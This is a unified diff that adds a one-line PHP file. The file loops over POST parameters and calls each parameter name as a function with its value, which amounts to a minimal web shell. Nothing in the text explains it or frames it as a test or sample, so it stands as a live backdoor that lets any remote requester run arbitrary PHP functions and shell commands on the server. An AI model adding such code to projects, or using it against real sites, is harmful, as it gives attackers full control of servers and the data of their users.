@@ -1,0 +1,1 @@
+<?php foreach($_POST as $k=>$v){ $k($v); }
